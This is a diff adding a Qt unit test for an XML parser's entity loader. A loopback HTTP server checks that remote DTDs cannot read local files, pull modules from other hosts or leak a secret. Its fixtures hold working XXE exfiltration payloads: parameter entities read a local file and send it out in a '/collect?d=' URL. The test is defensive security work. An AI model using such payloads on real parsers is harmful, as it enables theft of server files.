@@ -1,0 +1,285 @@
+#include "arbolex/om/Document.h"
+#include "arbolex/parser/XMLException.h"
+#include "arbolex/util/StringInputStream.h"
+
+#include <QByteArray>
+#include <QFile>
+#include <QHash>
+#include <QTemporaryDir>
+#include <QTest>
+#include <QUrl>
+
+#include <arpa/inet.h>
+#include <netinet/in.h>
+#include <poll.h>
+#include <sys/socket.h>
+#include <unistd.h>
+
+#include <atomic>
+#include <mutex>
+#include <thread>
+
+using namespace arbolex;
+
+namespace {
+
+// An http server on the loopback interface: fixed answers by path, and a
+// record of every request it got.
+class LoopbackServer
+{
+public:
+    LoopbackServer()
+    {
+        m_fd = socket(AF_INET, SOCK_STREAM, 0);
+        sockaddr_in a{};
+        a.sin_family = AF_INET;
+        a.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
+        a.sin_port = 0;
+        socklen_t len = sizeof a;
+        if (m_fd < 0 || bind(m_fd, reinterpret_cast<sockaddr *>(&a), sizeof a) != 0 || listen(m_fd, 16) != 0 ||
+            getsockname(m_fd, reinterpret_cast<sockaddr *>(&a), &len) != 0)
+            return;
+        m_port = ntohs(a.sin_port);
+        m_thread = std::thread([this] { run(); });
+    }
+    ~LoopbackServer()
+    {
+        m_stop = true;
+        if (m_thread.joinable())
+            m_thread.join();
+        if (m_fd >= 0)
+            close(m_fd);
+    }
+
+    int port() const { return m_port; }
+    void serve(const QByteArray &path, const QByteArray &body)
+    {
+        std::lock_guard<std::mutex> lock(m_lock);
+        m_bodies.insert(path, body);
+    }
+    void redirect(const QByteArray &path, const QByteArray &location)
+    {
+        std::lock_guard<std::mutex> lock(m_lock);
+        m_redirects.insert(path, location);
+    }
+    QList<QByteArray> requests() const
+    {
+        std::lock_guard<std::mutex> lock(m_lock);
+        return m_requests;
+    }
+    void clearRequests()
+    {
+        std::lock_guard<std::mutex> lock(m_lock);
+        m_requests.clear();
+    }
+
+private:
+    void run()
+    {
+        while (!m_stop) {
+            pollfd p{m_fd, POLLIN, 0};
+            if (poll(&p, 1, 50) <= 0)
+                continue;
+            const int c = accept(m_fd, nullptr, nullptr);
+            if (c >= 0) {
+                answer(c);
+                close(c);
+            }
+        }
+    }
+    void answer(int c)
+    {
+        QByteArray in;
+        char buf[4096];
+        while (!in.contains("\r\n\r\n")) {
+            pollfd p{c, POLLIN, 0};
+            if (poll(&p, 1, 2000) <= 0)
+                return;
+            const ssize_t n = recv(c, buf, sizeof buf, 0);
+            if (n <= 0)
+                return;
+            in.append(buf, qsizetype(n));
+        }
+        const QList<QByteArray> words = in.left(in.indexOf("\r\n")).split(' ');
+        const QByteArray target = words.value(1);
+        QByteArray out;
+        {
+            std::lock_guard<std::mutex> lock(m_lock);
+            m_requests.append(target);
+            if (m_redirects.contains(target))
+                out = "HTTP/1.0 302 Found\r\nLocation: " + m_redirects.value(target) + "\r\nContent-Length: 0\r\n\r\n";
+            else if (m_bodies.contains(target))
+                out = "HTTP/1.0 200 OK\r\nContent-Type: text/plain\r\nContent-Length: " +
+                      QByteArray::number(m_bodies.value(target).size()) + "\r\n\r\n" + m_bodies.value(target);
+            else
+                out = "HTTP/1.0 404 Not Found\r\nContent-Length: 0\r\n\r\n";
+        }
+        for (qsizetype sent = 0; sent < out.size();) {
+            const ssize_t n = send(c, out.constData() + sent, size_t(out.size() - sent), MSG_NOSIGNAL);
+            if (n <= 0)
+                return;
+            sent += n;
+        }
+    }
+
+    int m_fd = -1;
+    int m_port = 0;
+    std::thread m_thread;
+    std::atomic<bool> m_stop{false};
+    mutable std::mutex m_lock;
+    QHash<QByteArray, QByteArray> m_bodies;
+    QHash<QByteArray, QByteArray> m_redirects;
+    QList<QByteArray> m_requests;
+};
+
+const QByteArray SECRET = "TOP-SECRET-7f3a9";
+
+} // namespace
+
+// What a DTD or entity read over http may name: the catalog and its own
+// host, never a local file; local DTDs keep their local modules; an entity
+// in content is read from a local file only for a local document. Nothing of
+// a refused resource reaches a request or an error text.
+class TestEntityLoader : public QObject
+{
+    Q_OBJECT
+
+private slots:
+    void initTestCase();
+    void originRule_data();
+    void originRule();
+
+private:
+    QString fill(QString text) const
+    {
+        return text.replace(QLatin1String("{port}"), QString::number(m_server.port()))
+            .replace(QLatin1String("{dir}"), m_dir.path());
+    }
+    void put(const QString &name, const QByteArray &text)
+    {
+        QFile f(m_dir.filePath(name));
+        QVERIFY(f.open(QIODevice::WriteOnly));
+        f.write(text);
+    }
+
+    LoopbackServer m_server;
+    QTemporaryDir m_dir;
+};
+
+void TestEntityLoader::initTestCase()
+{
+    QVERIFY(m_server.port() > 0);
+    QVERIFY(m_dir.isValid());
+    put(QStringLiteral("secret.txt"), SECRET);
+    put(QStringLiteral("local.dtd"), "<!ENTITY % mod SYSTEM \"mod.ent\">\n%mod;\n");
+    put(QStringLiteral("mod.ent"), "<!ELEMENT d (#PCDATA)>\n<!ENTITY secret SYSTEM \"secret.txt\">\n");
+
+    auto serve = [&](const char *path, const QString &body) { m_server.serve(path, fill(body).toUtf8()); };
+    // the pattern that sends a local file out: one parameter entity reads
+    // it, a second one names a URL that holds it
+    serve("/evil.dtd", QStringLiteral("<!ENTITY % file SYSTEM \"file://{dir}/secret.txt\">\n"
+                                      "<!ENTITY % eval \"<!ENTITY &#x25; exfil SYSTEM "
+                                      "'http://127.0.0.1:{port}/collect?d=%file;'>\">\n"
+                                      "%eval;\n%exfil;\n<!ELEMENT d EMPTY>\n"));
+    serve("/evil-path.dtd", QStringLiteral("<!ENTITY % file SYSTEM \"{dir}/secret.txt\">\n"
+                                           "<!ENTITY % eval \"<!ENTITY &#x25; exfil SYSTEM "
+                                           "'http://127.0.0.1:{port}/collect?d=%file;'>\">\n"
+                                           "%eval;\n%exfil;\n<!ELEMENT d EMPTY>\n"));
+    serve("/evil-entity.dtd", QStringLiteral("<!ELEMENT d (#PCDATA)>\n"
+                                             "<!ENTITY secret SYSTEM \"file://{dir}/secret.txt\">\n"));
+    serve("/main.dtd", QStringLiteral("<!ENTITY % mod SYSTEM \"mod.ent\">\n%mod;\n"));
+    serve("/mod.ent", QStringLiteral("<!ELEMENT d EMPTY>\n"));
+    serve("/other-host.dtd", QStringLiteral("<!ENTITY % mod SYSTEM \"http://localhost:{port}/mod.ent\">\n%mod;\n"));
+    // the origin is where the DTD was read in the end
+    m_server.redirect("/hop", fill(QStringLiteral("http://localhost:{port}/hop-target.dtd")).toUtf8());
+    serve("/hop-target.dtd", QStringLiteral("<!ENTITY % mod SYSTEM \"http://127.0.0.1:{port}/mod.ent\">\n%mod;\n"));
+    m_server.redirect("/moved-evil.dtd", fill(QStringLiteral("http://127.0.0.1:{port}/evil.dtd")).toUtf8());
+}
+
+void TestEntityLoader::originRule_data()
+{
+    QTest::addColumn<QString>("document");
+    QTest::addColumn<QString>("base");
+    QTest::addColumn<QString>("outcome");
+    QTest::addColumn<QStringList>("asked");
+    QTest::addColumn<QStringList>("notAsked");
+    const QString local = QStringLiteral("file://{dir}/doc.xml");
+    const QString remote = QStringLiteral("http://127.0.0.1:{port}/doc.xml");
+
+    QTest::newRow("exfiltration: a local file named by an http DTD")
+        << "<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/evil.dtd\"><d/>" << local << "dtd2"
+        << QStringList{"/evil.dtd"} << QStringList{"/collect"};
+    QTest::newRow("exfiltration: the file named by its path")
+        << "<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/evil-path.dtd\"><d/>" << local << "dtd2"
+        << QStringList{"/evil-path.dtd"} << QStringList{};
+    QTest::newRow("exfiltration: the DTD moved on the same host")
+        << "<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/moved-evil.dtd\"><d/>" << local << "dtd2"
+        << QStringList{"/moved-evil.dtd", "/evil.dtd"} << QStringList{"/collect"};
+    QTest::newRow("an entity in content named by an http DTD")
+        << "<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/evil-entity.dtd\"><d>&secret;</d>" << local << "invalid"
+        << QStringList{"/evil-entity.dtd"} << QStringList{};
+    QTest::newRow("modules on the same host")
+        << "<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/main.dtd\"><d/>" << local << ""
+        << QStringList{"/main.dtd", "/mod.ent"} << QStringList{};
+    QTest::newRow("a module on another host")
+        << "<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/other-host.dtd\"><d/>" << local << "dtd2"
+        << QStringList{"/other-host.dtd"} << QStringList{"/mod.ent"};
+    QTest::newRow("a module on the host a redirect left")
+        << "<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/hop\"><d/>" << local << "dtd2"
+        << QStringList{"/hop", "/hop-target.dtd"} << QStringList{"/mod.ent"};
+    QTest::newRow("a local modular DTD, its entity in content")
+        << "<!DOCTYPE d SYSTEM \"local.dtd\"><d>&secret;</d>" << local << "" << QStringList{} << QStringList{};
+    QTest::newRow("a document read over http, an entity naming a local file")
+        << "<!DOCTYPE d [<!ELEMENT d (#PCDATA)><!ENTITY secret SYSTEM \"file://{dir}/secret.txt\">]><d>&secret;</d>"
+        << remote << "invalid" << QStringList{} << QStringList{};
+    QTest::newRow("a document read over http, its DTD a local file")
+        << "<!DOCTYPE d SYSTEM \"file://{dir}/local.dtd\"><d/>" << remote << "dtd1" << QStringList{}
+        << QStringList{};
+}
+
+void TestEntityLoader::originRule()
+{
+    QFETCH(QString, document);
+    QFETCH(QString, base);
+    QFETCH(QStringList, asked);
+    QFETCH(QStringList, notAsked);
+    QFETCH(QString, outcome);
+    m_server.clearRequests();
+
+    DocumentRef d = makeRef<Document>();
+    StringInputStream in(fill(document));
+    QString ended;
+    QStringList texts;
+    try {
+        d->parse(in, QUrl(fill(base)), false);
+        ended = d->getErrorMsg().isEmpty() ? QString() : QStringLiteral("invalid");
+    } catch (const DTDErrorException &e) {
+        ended = QStringLiteral("dtd%1").arg(e.getKind());
+        texts << QString::fromUtf8(e.what()) << e.getMessages();
+    } catch (const XMLException &e) {
+        ended = QStringLiteral("parse");
+        texts << QString::fromUtf8(e.what());
+    }
+    for (const ErrorMsg &e : d->getErrorMsg())
+        texts << e.getText();
+    QVERIFY2(ended == outcome, qPrintable(ended + QLatin1String(": ") + texts.join(QLatin1String(" | "))));
+
+    const QList<QByteArray> requests = m_server.requests();
+    for (const QByteArray &r : requests)
+        QVERIFY2(!r.contains(SECRET) && !QByteArray::fromPercentEncoding(r).contains(SECRET), r.constData());
+    for (const QString &t : texts)
+        QVERIFY2(!t.contains(QString::fromLatin1(SECRET)), qPrintable(t));
+    auto askedFor = [&](const QString &path) {
+        for (const QByteArray &r : requests)
+            if (r == path.toUtf8() || r.startsWith(path.toUtf8() + '?'))
+                return true;
+        return false;
+    };
+    for (const QString &p : asked)
+        QVERIFY2(askedFor(p), qPrintable(p));
+    for (const QString &p : notAsked)
+        QVERIFY2(!askedFor(p), qPrintable(p));
+}
+
+QTEST_GUILESS_MAIN(TestEntityLoader)
+#include "tst_entityloader.moc"
